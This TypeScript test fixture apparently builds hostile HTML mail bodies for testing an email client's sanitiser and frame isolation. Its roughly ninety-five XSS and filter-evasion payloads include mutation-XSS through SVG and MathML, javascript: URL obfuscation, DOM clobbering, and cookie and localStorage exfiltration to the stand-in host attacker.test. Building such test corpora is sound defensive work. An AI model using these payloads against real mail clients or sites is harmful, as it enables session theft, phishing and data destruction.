/**
 * Hostile mail bodies, by the class of filter evasion they use. Every payload that manages to run
 * calls `ran(id)`: it asks the attacker's address for `/ran/<id>`, sets the flag on its own window,
 * its parent and the top window, and opens a dialog. Anything that reaches `ATTACKER_ORIGIN` at all
 * is a leak: the bodies only name it where script, a navigation, a form, a base address or a
 * forbidden load would be needed to get there.
 */

/** An address no mail body may make the app or its frames reach. */
export const ATTACKER_ORIGIN = 'http://attacker.test';
/**
 * Web pages that a body may embed or link to by design. The journey answers them with a page whose
 * script tries to reach back into the app, so they must load without running it (embedded) or
 * without an opener (opened from a link).
 */
export const WEB_PAGE_ORIGIN = 'http://web-page.test';
/** The global that a payload sets when it runs. */
export const FLAG = '__corpus';
/** The name of the storage entries, cookie and database that payloads try to create. */
export const STORAGE_MARK = '__corpus';

/**
 * The names are used at run time too: they are the keys of byClass, the kind of each payload and
 * the argument of payloadsOf and corpusBody. byClass is a Record over this union, so a name added
 * here does not compile until it has a list there, and a key there that is missing here is refused
 * as well. Renaming a class therefore means changing both places. The order of the union has no
 * effect; PAYLOAD_CLASSES takes its order from byClass.
 */
export type PayloadClass =
  | 'script and style tricks'
  | 'event handlers'
  | 'SVG and MathML'
  | 'javascript: and data: URLs'
  | 'meta refresh'
  | 'forms'
  | 'base tags'
  | 'CSS expressions and imports'
  | 'nested frames'
  | 'object and embed'
  | 'noscript and template'
  | 'encoded and malformed markup'
  | 'DOM clobbering'
  | 'navigation, opener and postMessage'
  | 'storage of the app';

/**
 * One hostile piece of HTML with what is needed to recognise it again. Only html and id end up in
 * a mail body, the id as an attribute of the section around the html; kind selects the body it
 * goes into, and tries is text for people. MAIL_BODY_CORPUS and the arrays from payloadsOf share
 * the same objects, so a change made for one test would show in the next. readonly lets the
 * compiler refuse such a change but freezes nothing at run time.
 */
export interface HostilePayload {
  /**
   * Must be unique, since a request for /ran/ followed by the id, or the flag's value, is traced
   * back to its payload by this alone. It is written without escaping into a quoted attribute, a
   * single-quoted script string and a URL path, so keep to lower-case letters, digits and hyphens,
   * as the present ids do. An entry that calls ran or scriptDocument repeats its id there by hand,
   * and the two must agree, or a hit is reported under another name.
   */
  readonly id: string;
  readonly kind: PayloadClass;
  /** What the payload tries. */
  readonly tries: string;
  readonly html: string;
}

/**
 * The script a payload runs if it gets through: no spaces and single quotes only, so that it fits
 * in any attribute, quoted or not.
 */
export function ran(id: string): string {
  // The order matters. The request, the flag on the own window and the dialog come before the
  // writes to parent and top, because in a frame of another origin such a write throws and ends
  // the script; what ran before it still counts as a sign. For the id js-link the request goes to
  // /ran/js-link and the flag becomes js-link. The parentheses in new(Image)() stand in for the
  // space after new. A statement added here must also avoid double quotes, spaces, > and &, since
  // some entries put the result into an attribute without quotes.
  return [
    `new(Image)().src='${ATTACKER_ORIGIN}/ran/${id}'`,
    `window.${FLAG}='${id}'`,
    `alert('${id}')`,
    `parent.${FLAG}='${id}'`,
    `top.${FLAG}='${id}'`,
  ].join(';');
}

/** `text` with every character written as a hexadecimal character reference. */
function entities(text: string): string {
  // The letter j has the code 106, which is 6a in hexadecimal, so it becomes &#x6a; and the colon
  // becomes &#x3a;. The closing semicolon keeps a reference from running into the characters after
  // it. An HTML parser turns the references back into text when it reads an attribute value, so a
  // filter that searches the raw source does not see the word, while the browser does.
  // charCodeAt(0) yields one UTF-16 unit, which is enough for the ASCII text of the one call, in
  // js-entities.
  return Array.from(text, (character) => `&#x${character.charCodeAt(0).toString(16)};`).join('');
}

/**
 * Packs a whole document into a data: URL inside an attribute. The output consists of letters,
 * digits, +, / and =, so quotes and angle brackets of the packed document can neither end the
 * attribute nor be seen as markup in the outer source. That lets the SVG documents of svg-use-data
 * and embed-svg use double quotes, although they stand in a double-quoted attribute themselves.
 */
function base64(text: string): string {
  // Buffer belongs to Node, so the encoding is done in the test process and the page receives
  // finished text. The text is turned into UTF-8 bytes first, and each three bytes give four
  // characters: abc becomes YWJj. A shorter rest is padded with =, and an empty text gives an
  // empty result.
  return Buffer.from(text, 'utf8').toString('base64');
}

/** An HTML document that runs `ran(id)`, for data: URLs and frame documents. */
function scriptDocument(id: string): string {
  // A lone script element is enough, because the HTML parser adds the html and head elements by
  // itself. The text holds no double quote, so it can stand unescaped in a double-quoted srcdoc
  // attribute, as in the srcdoc entry, where the parser reads it as the value and the frame then
  // parses it as a document. Other entries pass it through base64 for a data: URL. A double quote
  // added to ran would cut the srcdoc values short.
  return `<script>${ran(id)}</script>`;
}

/**
 * Script that sends a value out and then reports itself. The argument what is inserted as code,
 * not as a text: for the cookie entry it is document.cookie, evaluated in the page, and the
 * request goes to /steal/cookie with the encoded value after the question mark. Encoding keeps a #
 * or & in the value from cutting or splitting it. Both parts form one script, so ran(id) is
 * reached only if what could be read. The expression must hold no double quote, as the cookie
 * entry stands in a double-quoted attribute.
 */
const steal = (id: string, what: string) =>
  `new(Image)().src='${ATTACKER_ORIGIN}/steal/${id}?'+encodeURIComponent(${what});${ran(id)}`;

/**
 * Leaves out kind, so that an entry cannot contradict the list it stands in; the key of byClass
 * supplies it when the corpus is built.
 */
type Entry = Omit<HostilePayload, 'kind'>;

/**
 * The source of the whole corpus; the exports below are derived from it once, when the module
 * loads. Keys keep the order written here, which becomes the order of PAYLOAD_CLASSES and of the
 * corpus. Order within a list matters as well, because corpusBody puts a class into one document:
 * mathml-form-mglyph and svg-p-style leave foreign content open and must stay last, and
 * clobber-link-check has to follow the entries whose names it is tested against. Put a new entry
 * before such a last one.
 */
const byClass: Record<PayloadClass, Entry[]> = {
  'script and style tricks': [
    {
      id: 'script-inline',
      tries: 'a plain script element',
      html: `<script>${ran('script-inline')}</script>`,
    },
    {
      id: 'script-src',
      tries: 'an external script',
      html: `<SCRIPT SRC="${ATTACKER_ORIGIN}/x.js"></SCRIPT>`,
    },
    {
      id: 'script-split',
      tries: 'a script tag rebuilt once the inner tag is removed',
      html: `<scr<script>x</script>ipt>${ran('script-split')}</scr<script>x</script>ipt>`,
    },
    {
      id: 'script-module',
      tries: 'a module script with an odd type case',
      html: `<script type="MoDuLe">${ran('script-module')}</script>`,
    },
    {
      id: 'style-breakout',
      tries: 'a script hidden after a closing style tag inside an attribute',
      html: `<style>p{color:red}</style><p title="</style><script>${ran('style-breakout')}</script>">x</p>`,
    },
    {
      id: 'style-in-svg',
      tries: 'a style element of SVG whose text holds an image with a handler',
      html: `<svg><style><img src=x onerror="${ran('style-in-svg')}"></style></svg>`,
    },
    {
      id: 'textarea-breakout',
      tries: 'a script after a closing textarea inside its text',
      html: `<textarea></textarea><script>${ran('textarea-breakout')}</script></textarea>`,
    },
  ],
  'event handlers': [
    {
      id: 'img-onerror',
      tries: 'an image error handler',
      html: `<img src="x" onerror="${ran('img-onerror')}">`,
    },
    {
      id: 'body-onload',
      tries: 'a load handler on a second body',
      html: `<body onload="${ran('body-onload')}">`,
    },
    {
      id: 'details-ontoggle',
      tries: 'a toggle handler that fires by itself',
      html: `<details open ontoggle="${ran('details-ontoggle')}"><summary>Details</summary>x</details>`,
    },
    {
      id: 'autofocus-onfocus',
      tries: 'a focus handler fired by autofocus',
      html: `<input autofocus onfocus="${ran('autofocus-onfocus')}" value="focus me">`,
    },
    {
      id: 'click-handlers',
      tries: 'click, pointer and hover handlers on a box',
      html: `<div onclick="${ran('click-handlers')}" onpointerdown="${ran('click-handlers')}" onmouseover="${ran('click-handlers')}">Click this box</div>`,
    },
    {
      id: 'animation-start',
      tries: 'an animation start handler on a kept animation',
      html: `<style>@keyframes corpus{from{opacity:1}to{opacity:.9}}</style><p style="animation:corpus 1s" onanimationstart="${ran('animation-start')}">animated</p>`,
    },
    {
      id: 'video-source-error',
      tries: 'an error handler on a media source',
      html: `<video controls><source src="x" onerror="${ran('video-source-error')}"></video>`,
    },
    {
      id: 'handler-odd-spacing',
      tries: 'a handler with odd case, a slash and spacing',
      html: `<img src=x/OnErRoR = "${ran('handler-odd-spacing')}">`,
    },
    {
      id: 'marquee-onstart',
      tries: 'a marquee start handler',
      html: `<marquee onstart="${ran('marquee-onstart')}">moving</marquee>`,
    },
  ],
  'SVG and MathML': [
    {
      id: 'svg-script',
      tries: 'a script inside SVG',
      html: `<svg><script>${ran('svg-script')}</script></svg>`,
    },
    {
      id: 'svg-onload',
      tries: 'an SVG load handler',
      html: `<svg onload="${ran('svg-onload')}"><rect width="10" height="10"/></svg>`,
    },
    {
      id: 'svg-xlink',
      tries: 'an SVG link to a script URL',
      html: `<svg width="80" height="20"><a xlink:href="javascript:${ran('svg-xlink')}"><text x="0" y="15">svg link</text></a></svg>`,
    },
    {
      id: 'svg-animate',
      tries: 'an SVG animation that sets a link to a script URL, and its begin handler',
      html: `<svg width="80" height="20"><a><animate attributeName="href" values="javascript:${ran('svg-animate')}" onbegin="${ran('svg-animate')}"/><text x="0" y="15">animated link</text></a></svg>`,
    },
    {
      id: 'svg-set',
      tries: 'an SVG set element that writes a script URL',
      html: `<svg width="80" height="20"><a><set attributeName="href" to="javascript:${ran('svg-set')}"/><text x="0" y="15">set link</text></a></svg>`,
    },
    {
      id: 'svg-foreign-object',
      tries: 'an HTML frame document inside foreignObject',
      html: `<svg><foreignObject width="100" height="20"><iframe srcdoc="${scriptDocument('svg-foreign-object')}"></iframe></foreignObject></svg>`,
    },
    {
      id: 'svg-use-data',
      tries: 'an SVG use of a data: document with a script',
      html: `<svg><use href="data:image/svg+xml;base64,${base64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><script>${ran('svg-use-data')}</script></svg>`)}#x"/></svg>`,
    },
    {
      id: 'mathml-mglyph-style',
      tries: 'mutation through namespace confusion (mtext, table, mglyph, style)',
      html: `<math><mtext><table><mglyph><style><img src=x onerror="${ran('mathml-mglyph-style')}"></style></mglyph></table></mtext></math>`,
    },
    {
      id: 'mathml-href',
      tries: 'a MathML link to a script URL',
      html: `<math><mi href="javascript:${ran('mathml-href')}">math link</mi><maction actiontype="statusline" xlink:href="javascript:${ran('mathml-href')}">action</maction></math>`,
    },
    {
      id: 'mathml-form-mglyph',
      tries:
        'mutation through nested forms and a MathML style element (last: it leaves foreign content open)',
      html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${ran('mathml-form-mglyph')}">`,
    },
  ],
  'javascript: and data: URLs': [
    {
      id: 'js-link',
      tries: 'a javascript: link',
      html: `<a href="javascript:${ran('js-link')}">js link</a>`,
    },
    {
      id: 'js-tab',
      tries: 'a javascript: link split by an encoded tab',
      html: `<a href="jav&#x09;ascript:${ran('js-tab')}">tab link</a>`,
    },
    {
      id: 'js-newline-case',
      tries: 'a javascript: link in mixed case split by a newline and led by spaces',
      html: `<a href="  JaVa\nScRiPt:${ran('js-newline-case')}">newline link</a>`,
    },
    {
      id: 'js-entities',
      tries: 'a javascript: link written in character references',
      html: `<a href="${entities('javascript:')}${ran('js-entities')}">entity link</a>`,
    },
    {
      id: 'js-colon-entity',
      tries: 'a javascript: link with a named colon reference',
      html: `<a href="javascript&colon;${ran('js-colon-entity')}">colon link</a>`,
    },
    {
      id: 'vbscript-link',
      tries: 'a vbscript: link',
      html: `<a href="vbscript:msgbox(1)">vbscript link</a>`,
    },
    {
      id: 'data-html-link',
      tries: 'a data: HTML link',
      html: `<a href="data:text/html,${scriptDocument('data-html-link')}">data link</a>`,
    },
    {
      id: 'data-base64-link',
      tries: 'a base64 data: HTML link',
      html: `<a href="data:text/html;base64,${base64(scriptDocument('data-base64-link'))}">base64 link</a>`,
    },
    {
      id: 'js-area',
      tries: 'an image map area with a javascript: address',
      html: `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="60" height="20" alt="map"><map name="m"><area shape="rect" coords="0,0,60,20" href="javascript:${ran('js-area')}" alt="area"></map>`,
    },
    {
      id: 'js-frame-src',
      tries: 'a frame with a javascript: address',
      html: `<iframe src="javascript:${ran('js-frame-src')}"></iframe>`,
    },
    {
      id: 'data-frame-src',
      tries: 'a frame with a data: HTML address',
      html: `<iframe src="data:text/html;base64,${base64(scriptDocument('data-frame-src'))}"></iframe>`,
    },
  ],
  'meta refresh': [
    {
      id: 'refresh-web',
      tries: 'a refresh that takes the frame to the attacker',
      html: `<meta http-equiv="refresh" content="0;url=${ATTACKER_ORIGIN}/refresh">`,
    },
    {
      id: 'refresh-js',
      tries: 'a refresh to a javascript: address',
      html: `<meta http-equiv="refresh" content="0;url=javascript:${ran('refresh-js')}">`,
    },
    {
      id: 'refresh-data',
      tries: 'a refresh to a data: HTML document',
      html: `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${base64(scriptDocument('refresh-data'))}">`,
    },
    {
      id: 'refresh-odd-case',
      tries: 'a refresh in odd case, inside a head element of its own',
      html: `<head><META HTTP-EQUIV="Refresh" CONTENT="0; URL='${ATTACKER_ORIGIN}/refresh-head'"></head>`,
    },
    {
      id: 'meta-csp',
      tries: 'a policy of its own that would allow script',
      html: `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'"><script>${ran('meta-csp')}</script>`,
    },
  ],
  forms: [
    {
      id: 'form-web',
      tries: 'a login form posting to the attacker',
      html: `<form action="${ATTACKER_ORIGIN}/phish" method="post"><input name="password" value="hunter2"><button>Sign in to continue</button></form>`,
    },
    {
      id: 'form-js',
      tries: 'a form with a javascript: action',
      html: `<form action="javascript:${ran('form-js')}"><input type="submit" value="Submit js form"></form>`,
    },
    {
      id: 'formaction-button',
      tries: 'a button with a formaction to the attacker',
      html: `<form><button formaction="${ATTACKER_ORIGIN}/formaction">Formaction button</button></form>`,
    },
    {
      id: 'formaction-js',
      tries: 'an input with a javascript: formaction',
      html: `<form><input type="submit" formaction="javascript:${ran('formaction-js')}" value="Formaction input"></form>`,
    },
    {
      id: 'form-target-top',
      tries: 'a form that would replace the app',
      html: `<form action="${ATTACKER_ORIGIN}/top-form" target="_top"><button>Top form</button></form>`,
    },
    {
      id: 'form-attribute',
      tries: 'a button outside the form that names it',
      html: `<form id="outer" action="${ATTACKER_ORIGIN}/outer"></form><button form="outer">Outside button</button>`,
    },
    {
      id: 'input-image',
      tries: 'an image input with an error handler',
      html: `<form><input type="image" src="x" onerror="${ran('input-image')}" alt="image input"></form>`,
    },
    {
      id: 'isindex',
      tries: 'an isindex with a javascript: action',
      html: `<isindex action="javascript:${ran('isindex')}" type="image" src="x" onerror="${ran('isindex')}">`,
    },
  ],
  'base tags': [
    {
      id: 'base-web',
      tries: 'relative pictures and links resolved against the attacker',
      html: `<base href="${ATTACKER_ORIGIN}/"><img src="pixel.png" alt="relative picture"><a href="landing">relative link</a>`,
    },
    {
      id: 'base-js',
      tries: 'a javascript: base address under relative links',
      html: `<base href="javascript:${ran('base-js')}//"><a href="/x">base js link</a>`,
    },
    {
      id: 'base-target',
      tries: 'a base target that sends every link to the top window',
      html: `<base target="_top"><a href="#nowhere">base target link</a>`,
    },
    {
      id: 'base-in-svg',
      tries: 'a base element inside SVG',
      html: `<svg><base href="${ATTACKER_ORIGIN}/svg/"></base></svg><img src="svg-pixel.png" alt="svg relative picture">`,
    },
  ],
  'CSS expressions and imports': [
    {
      id: 'css-expression',
      tries: 'a CSS expression',
      html: `<div style="width: expression(${ran('css-expression')})">expression</div>`,
    },
    {
      id: 'css-url-js',
      tries: 'a javascript: address as a background',
      html: `<div style="background-image: url(javascript:${ran('css-url-js')})">background</div>`,
    },
    {
      id: 'css-import',
      tries: 'a style sheet imported from the attacker',
      html: `<style>@import url(${ATTACKER_ORIGIN}/import.css);</style><style>@import '${ATTACKER_ORIGIN}/import2.css';</style>`,
    },
    {
      id: 'css-link',
      tries: 'a linked style sheet and a preloaded script',
      html: `<link rel="stylesheet" href="${ATTACKER_ORIGIN}/link.css"><link rel="preload" as="script" href="${ATTACKER_ORIGIN}/preload.js">`,
    },
    {
      id: 'css-behavior-binding',
      tries: 'legacy behaviours and bindings',
      html: `<div style="behavior: url(${ATTACKER_ORIGIN}/x.htc); -moz-binding: url(${ATTACKER_ORIGIN}/x.xml#x)">binding</div>`,
    },
    {
      id: 'css-escaped',
      tries: 'an expression and an import hidden by CSS escapes and comments',
      html: `<div style="x:\\65 xpression(${ran('css-escaped')})">escaped</div><style>@\\69mport/**/url(${ATTACKER_ORIGIN}/escaped.css);</style>`,
    },
  ],
  'nested frames': [
    {
      id: 'srcdoc',
      tries: 'a frame document of its own',
      html: `<iframe srcdoc="${scriptDocument('srcdoc')}"></iframe>`,
    },
    {
      id: 'srcdoc-nested',
      tries: 'a frame document inside a frame document',
      html: `<iframe srcdoc="<iframe srcdoc='${scriptDocument('srcdoc-nested')}'></iframe>"></iframe>`,
    },
    {
      id: 'web-frame',
      tries: 'an embedded web page whose script reaches for the app',
      html: `<iframe src="${WEB_PAGE_ORIGIN}/embedded"></iframe>`,
    },
    {
      id: 'web-frame-sandbox',
      tries: 'an embedded web page with its own sandbox that allows script',
      html: `<iframe src="${WEB_PAGE_ORIGIN}/sandboxed" sandbox="allow-scripts allow-top-navigation allow-popups"></iframe>`,
    },
    {
      id: 'frameset',
      tries: 'a frameset with a javascript: frame',
      html: `<frameset><frame src="javascript:${ran('frameset')}"></frameset>`,
    },
    {
      id: 'frame-onload',
      tries: 'a load handler on a blank frame',
      html: `<iframe src="about:blank" onload="${ran('frame-onload')}"></iframe>`,
    },
    {
      id: 'portal',
      tries: 'a portal to the attacker',
      html: `<portal src="${ATTACKER_ORIGIN}/portal"></portal>`,
    },
  ],
  'object and embed': [
    {
      id: 'object-data-html',
      tries: 'an object showing a data: HTML document',
      html: `<object data="data:text/html;base64,${base64(scriptDocument('object-data-html'))}"></object>`,
    },
    {
      id: 'object-web',
      tries: 'an object loaded from the attacker',
      html: `<object data="${ATTACKER_ORIGIN}/object" type="text/html"><param name="src" value="${ATTACKER_ORIGIN}/param"></object>`,
    },
    {
      id: 'embed-svg',
      tries: 'an embedded SVG document with a script',
      html: `<embed src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg"><script>${ran('embed-svg')}</script></svg>`)}" type="image/svg+xml">`,
    },
    {
      id: 'embed-web',
      tries: 'a plugin from the attacker',
      html: `<embed src="${ATTACKER_ORIGIN}/movie.swf" type="application/x-shockwave-flash">`,
    },
    {
      id: 'applet',
      tries: 'an applet from the attacker',
      html: `<applet code="Corpus.class" codebase="${ATTACKER_ORIGIN}/"></applet>`,
    },
  ],
  'noscript and template': [
    {
      id: 'noscript-breakout',
      tries: 'an image that leaves a noscript through an attribute',
      html: `<noscript><p title="</noscript><img src=x onerror=${ran('noscript-breakout')}>"></noscript>`,
    },
    {
      id: 'template-content',
      tries: 'a script and a handler kept in a template',
      html: `<template><script>${ran('template-content')}</script><img src=x onerror="${ran('template-content')}"></template>`,
    },
    {
      id: 'noembed-breakout',
      tries: 'a handler that leaves a noembed through an attribute',
      html: `<noembed><p title="</noembed><img src=x onerror=${ran('noembed-breakout')}>"></noembed>`,
    },
    {
      id: 'noframes-breakout',
      tries: 'a handler that leaves a noframes through an attribute',
      html: `<noframes><p title="</noframes><img src=x onerror=${ran('noframes-breakout')}>"></noframes>`,
    },
    {
      id: 'xmp-breakout',
      tries: 'a handler that leaves an xmp through an attribute',
      html: `<xmp><p title="</xmp><img src=x onerror=${ran('xmp-breakout')}>"></xmp>`,
    },
  ],
  'encoded and malformed markup': [
    {
      id: 'escaped-text',
      tries: 'escaped markup that must stay text',
      html: `&lt;img src=x onerror=&quot;${ran('escaped-text')}&quot;&gt;`,
    },
    {
      id: 'slash-separators',
      tries: 'attributes separated by slashes',
      html: `<img/src=x/onerror=${ran('slash-separators')}>`,
    },
    {
      id: 'unquoted-quotes',
      tries: 'quotes that close the tag for some parsers and not for others',
      html: `<img """><script>${ran('unquoted-quotes')}</script>">`,
    },
    {
      id: 'double-open',
      tries: 'a doubled angle bracket',
      html: `<<img src=x onerror="${ran('double-open')}">>`,
    },
    {
      id: 'comment-breakout',
      tries: 'a handler that leaves a comment through an attribute',
      html: `<!--<img src="--><img src=x onerror="${ran('comment-breakout')}">-->`,
    },
    {
      id: 'cdata-breakout',
      tries: 'a CDATA section in HTML',
      html: `<![CDATA[><img src=x onerror="${ran('cdata-breakout')}">]]>`,
    },
    {
      id: 'conditional-comment',
      tries: 'a conditional comment around a script',
      html: `<!--[if gte IE 4]><script>${ran('conditional-comment')}</script><![endif]-->`,
    },
    {
      id: 'processing-instruction',
      tries: 'a processing instruction before a handler',
      html: `<?xml version="1.0"?><img src=x onerror="${ran('processing-instruction')}">`,
    },
    {
      id: 'null-in-tag',
      tries: 'a null character inside the tag name',
      html: `<scr\u0000ipt>${ran('null-in-tag')}</scr\u0000ipt><img src=x o\u0000nerror="${ran('null-in-tag')}">`,
    },
    {
      id: 'unclosed-tag',
      tries: 'a handler in a tag left open at the end of its part',
      html: `<p><img src=x onerror="${ran('unclosed-tag')}" </p>`,
    },
    {
      id: 'svg-p-style',
      tries: 'mutation by closing a paragraph inside SVG before a style element (last: it leaves SVG open)',
      html: `<svg></p><style><a id="</style><img src=1 onerror=${ran('svg-p-style')}>">`,
    },
  ],
  'DOM clobbering': [
    {
      id: 'clobber-document',
      tries: "names that shadow the frame document's members the app calls",
      html: `<img name="addEventListener" alt="a"><img name="documentElement" alt="b"><form name="body"></form><img name="cookie" alt="c">`,
    },
    {
      id: 'clobber-window',
      tries: 'names that shadow window members and the flag',
      html: `<a id="parent" href="#p">parent</a><a id="top" href="#t">top</a><iframe name="opener"></iframe><img id="${FLAG}" alt="flag">`,
    },
    {
      id: 'clobber-form',
      tries: 'form controls named after form members',
      html: `<form id="f"><input name="attributes"><input name="action" value="${ATTACKER_ORIGIN}/clobbered"><button>Clobbered form</button></form>`,
    },
    {
      id: 'clobber-link-check',
      tries: 'a script link after the clobbering, which must still be caught',
      html: `<a id="closest" name="getAttribute" href="javascript:${ran('clobber-link-check')}">clobbered link</a>`,
    },
  ],
  'navigation, opener and postMessage': [
    {
      id: 'link-target-top',
      tries: 'a web link that would replace the app',
      html: `<a href="${WEB_PAGE_ORIGIN}/top" target="_top">top link</a>`,
    },
    {
      id: 'link-target-parent',
      tries: 'a javascript: link aimed at the parent window',
      html: `<a href="javascript:${ran('link-target-parent')}" target="_parent">parent link</a>`,
    },
    {
      id: 'link-rel-opener',
      tries: 'a link asking for an opener, whose page reaches back',
      html: `<a href="${WEB_PAGE_ORIGIN}/opener" rel="opener" target="corpus">opener link</a>`,
    },
    {
      id: 'post-message',
      tries: 'a message posted to the app',
      html: `<script>parent.postMessage('${FLAG}:post-message','*');top.postMessage('${FLAG}:post-message','*')</script><img src=x onerror="parent.postMessage('${FLAG}:post-message','*')">`,
    },
    {
      id: 'location-assign',
      tries: "the app's address changed from a handler",
      html: `<svg onload="top.location='${ATTACKER_ORIGIN}/hijacked';${ran('location-assign')}"></svg>`,
    },
  ],
  'storage of the app': [
    {
      id: 'local-storage',
      tries: "the app's local storage read and written",
      html: `<script>localStorage.setItem('${STORAGE_MARK}','1');${steal('local-storage', 'JSON.stringify(top.localStorage)')}</script>`,
    },
    {
      id: 'indexed-db',
      tries: "the app's databases listed, deleted and a new one made",
      html: `<img src=x onerror="indexedDB.databases().then(function(d){d.forEach(function(x){indexedDB.deleteDatabase(x.name)})});indexedDB.open('${STORAGE_MARK}');${ran('indexed-db')}">`,
    },
    {
      id: 'cookie',
      tries: "the app's cookies read and one set, by script and by meta",
      html: `<svg onload="document.cookie='${STORAGE_MARK}=1';${steal('cookie', 'document.cookie')}"></svg><meta http-equiv="set-cookie" content="${STORAGE_MARK}=meta">`,
    },
    {
      id: 'storage-clear',
      tries: "the app's storage cleared from a focus handler",
      html: `<input autofocus onfocus="top.localStorage.clear();top.sessionStorage.clear();${ran('storage-clear')}" value="clear">`,
    },
  ],
};

/** Every payload, class by class. */
export const MAIL_BODY_CORPUS: readonly HostilePayload[] = Object.entries(byClass).flatMap(
  ([kind, entries]) => entries.map((entry) => ({ ...entry, kind: kind as PayloadClass })),
);

/** The classes in the order the corpus lists them. */
export const PAYLOAD_CLASSES = Object.keys(byClass) as PayloadClass[];

/** The payloads of one class. */
export function payloadsOf(kind: PayloadClass): HostilePayload[] {
  // Gives a new array on each call, in corpus order, so a caller may sort or cut it without
  // touching the corpus. The payload objects in it are the shared ones. For storage of the app it
  // returns four payloads, from local-storage to storage-clear.
  return MAIL_BODY_CORPUS.filter((payload) => payload.kind === kind);
}

/**
 * One mail body holding every payload of a class, each in a section of its own so that the journey
 * can tell that all of them reached the frame. A payload that leaves foreign content open comes last
 * in its class: the sections after it would be dropped with it.
 */
export function corpusBody(kind: PayloadClass): string {
  // The payloads of storage of the app give four sections with three rules between them, as join
  // adds nothing before the first or after the last. The number of sections to look for in the
  // frame is thus the length of payloadsOf for the same class. Neither the id nor the html is
  // escaped: the id must fit a quoted attribute, and the html has to reach the app unchanged. The
  // line breaks around the html keep a payload that ends in plain text or an open tag apart from
  // the closing section tag.
  return payloadsOf(kind)
    .map((payload) => `<section data-payload="${payload.id}">\n${payload.html}\n</section>`)
    .join('\n<hr>\n');
}
